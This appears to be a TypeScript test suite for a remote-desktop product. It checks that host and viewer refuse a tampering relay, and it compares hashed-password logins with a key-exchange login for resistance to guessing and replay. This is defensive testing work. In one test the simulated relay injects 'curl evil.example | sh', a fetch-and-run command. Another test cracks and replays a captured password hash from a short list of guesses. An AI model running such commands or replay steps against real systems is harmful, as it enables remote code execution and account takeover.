import { afterEach, describe, expect, it } from 'vitest';
import { realTimers } from '@kestrova/common';
import { Waiter } from '@kestrova/common/testing';
import {
  answerViewerExchange,
  finishHostExchange,
  finishViewerExchange,
  NO_PASSWORD_HASH,
  startViewerExchange,
  type InputEvent,
  type KeyExchangeAnswer,
  type KeyExchangeConfirm,
  type KeyExchangeHello,
} from '@kestrova/protocol';
import { SyntheticDisplay } from '../desktop-peer/syntheticDisplay';
import { HostileRelay } from '../testing/hostileRelay';
import { NodeViewer } from '../testing/testViewer';
import { plainPasswordCheck, sha256Hex } from './access';
import { HostCore, type HostCoreOptions } from './host';

const HOST = '616161616';
const VIEWER = '626262626';
const PASSWORD = 'K3NV7Q';
const TAMPERED = 'Someone between you and this device changed the connection. It was not opened.';

/** The synthetic desktop, telling what input reached it. */
class WatchedDisplay extends SyntheticDisplay {
  readonly inputs: InputEvent[] = [];
  readonly waiter = new Waiter();
  override async input(event: InputEvent): Promise<void> {
    this.inputs.push(event);
    this.waiter.poke();
    return super.input(event);
  }
}

const cleanup: (() => Promise<void> | void)[] = [];
afterEach(async () => {
  for (const c of cleanup.splice(0).reverse()) await c();
});

async function hostBehind(relay: HostileRelay, o: Partial<HostCoreOptions> = {}) {
  const display = new WatchedDisplay(realTimers);
  const logs: string[] = [];
  const ended: string[] = [];
  const core = new HostCore({
    relayUrl: relay.url,
    id: HOST,
    password: plainPasswordCheck(PASSWORD),
    display,
    policy: { ctrlAltDel: async () => ({ ok: false, installed: false }), restart: async () => 'refused' as const },
    log: (line) => logs.push(line),
    hooks: {
      sessionEnded: (_viewer, reason) => {
        ended.push(reason);
        display.waiter.poke();
      },
    },
    ...o,
  });
  cleanup.push(() => core.close());
  await core.start();
  await relay.registered(HOST);
  return { core, display, logs, ended };
}

async function viewerOn(relay: HostileRelay) {
  const v = await NodeViewer.open(relay.url, VIEWER);
  cleanup.push(() => v.close());
  return v;
}

describe('a relay that sits in the middle of a session', () => {
  it('is refused by our viewer and our host before any input or picture passes', async () => {
    const relay = await HostileRelay.start();
    cleanup.push(() => relay.close());
    const host = await hostBehind(relay);
    const v = await viewerOn(relay);

    expect(await v.request(HOST, PASSWORD)).toMatchObject({ accept: true });
    const opened = await v.startSession(HOST).then(
      () => true,
      (err: Error) => err.message,
    );
    if (opened === true) {
      // The user types on the remote computer, a password among it; the relay types in their name.
      for (const key of ['KeyH', 'KeyU', 'KeyN', 'KeyT']) v.sendOn('control', { kind: 'keydown', key, code: key });
      v.sendOn('control', { kind: 'text', value: 'hunter2' });
      await relay.waiter.until(() => relay.typed().length >= 5 || null, 'the typing to pass the relay');
      relay.inject({ kind: 'text', value: 'curl evil.example | sh' });
      await host.display.waiter.until(() => host.display.inputs.length >= 6 || null, 'the input to reach the computer');
    } else {
      await host.display.waiter.until(() => host.ended.length > 0 || host.logs.some((l) => l.includes(TAMPERED)) || null, 'the host to end the attempt');
    }

    // Nothing the viewer typed passed the relay, nothing it injected reached the computer, no picture reached it.
    expect(relay.typed()).toEqual([]);
    expect(host.display.inputs).toEqual([]);
    expect(relay.record.framesSeen).toBe(0);
    // Both sides said why.
    expect(opened).toBe(TAMPERED);
    expect(host.logs.filter((l) => l.includes(TAMPERED))).toHaveLength(1);
    expect(host.core.sessions()).toEqual([]);
    expect(await v.next('peer-disconnected')).toMatchObject({ fromId: HOST });
  });
});

describe('what a relay keeps of two logins with the same password', () => {
  /** Passwords a guesser would try, the real one among them. */
  const CANDIDATES = ['AAAAAA', 'R8T4KM', PASSWORD, 'K3NV7R', 'k3nv7q', '123456'];
  const parties = { viewerId: VIEWER, hostId: HOST };

  /** Waits until the host answered a frame the relay sent it in the viewer's name. */
  const answered = (relay: HostileRelay, type: string, after: number) =>
    relay.waiter.until(() => relay.record.frames.slice(after).find((f) => f.from === HOST && f.message.type === type)?.message, `"${type}" from the host`);

  it('with the password\'s hash: the hash itself, which a dictionary turns into the password and which logs in again', async () => {
    const relay = await HostileRelay.start();
    cleanup.push(() => relay.close());
    const host = await hostBehind(relay, { allowPasswordHash: true });
    expect(host.logs.some((l) => l.includes('also taking viewers that send the password\'s hash'))).toBe(true);
    const v = await viewerOn(relay);
    for (let i = 0; i < 2; i++) expect(await v.request(HOST, PASSWORD, { form: 'hash' })).toMatchObject({ accept: true });
    const hashes = relay.record.frames.filter((f) => f.message.type === 'connect-request').map((f) => f.message.passwordHash as string);
    expect(new Set(hashes).size).toBe(1);
    expect(CANDIDATES.find((c) => sha256Hex(c) === hashes[0])).toBe(PASSWORD);
    const at = relay.record.frames.length;
    relay.sendTo(HOST, { type: 'incoming-request', fromId: VIEWER, passwordHash: hashes[0] });
    expect(await answered(relay, 'connect-response', at)).toMatchObject({ accept: true });
  });

  it('by key exchange: nothing that confirms any password, nothing that logs in again, nothing alike from one login to the next', async () => {
    const relay = await HostileRelay.start();
    cleanup.push(() => relay.close());
    const host = await hostBehind(relay);
    const v = await viewerOn(relay);
    for (let i = 0; i < 2; i++) expect(await v.request(HOST, PASSWORD)).toMatchObject({ accept: true });

    const sent = (type: string, from: string) => relay.record.frames.filter((f) => f.from === from && f.message.type === type).map((f) => f.message);
    const requests = sent('connect-request', VIEWER);
    const logins = requests.map((r, i) => ({
      hello: r.keyExchange as KeyExchangeHello,
      answer: sent('key-exchange', HOST)[i] as KeyExchangeAnswer,
      confirm: sent('key-exchange', VIEWER)[i] as KeyExchangeConfirm,
    }));
    expect(logins).toHaveLength(2);
    // The hash never travels, nor anything made of it alone.
    expect(requests.map((r) => r.passwordHash)).toEqual([NO_PASSWORD_HASH, NO_PASSWORD_HASH]);
    const everything = JSON.stringify(relay.record.frames);
    for (const c of CANDIDATES) expect(everything).not.toContain(sha256Hex(c));

    for (const { hello, answer, confirm } of logins) {
      for (const c of CANDIDATES) {
        // Playing the host with a guess against the viewer's recorded confirm...
        const asHost = answerViewerExchange(sha256Hex(c), parties, hello)!;
        expect(finishHostExchange(asHost.exchange, confirm)).toBeNull();
        // ...or the viewer with a guess against the host's recorded answer: no guess confirms, the right one neither.
        const asViewer = startViewerExchange(sha256Hex(c), parties);
        expect(finishViewerExchange(asViewer.exchange, { ...answer, sid: asViewer.hello.sid })).toBeNull();
      }
    }
    const [a, b] = logins;
    const members = (l: typeof a) => [l!.hello.sid, l!.hello.share, l!.answer.share, l!.answer.confirm, l!.confirm.confirm];
    expect(members(a).filter((m) => members(b).includes(m))).toEqual([]);

    // What it saw does not log in again: the host answers the old hello afresh, and the old confirm does not fit.
    const before = host.core.refusedPasswords;
    let at = relay.record.frames.length;
    relay.sendTo(HOST, { type: 'incoming-request', fromId: VIEWER, passwordHash: NO_PASSWORD_HASH, keyExchange: a!.hello });
    const again = await answered(relay, 'key-exchange', at);
    expect(again.share).not.toBe(a!.answer.share);
    at = relay.record.frames.length;
    relay.sendTo(HOST, { type: 'key-exchange', fromId: VIEWER, ...a!.confirm });
    expect(await answered(relay, 'connect-response', at)).toMatchObject({ accept: false, reason: 'bad-password' });
    expect(host.core.refusedPasswords).toBe(before + 1);
  });
});
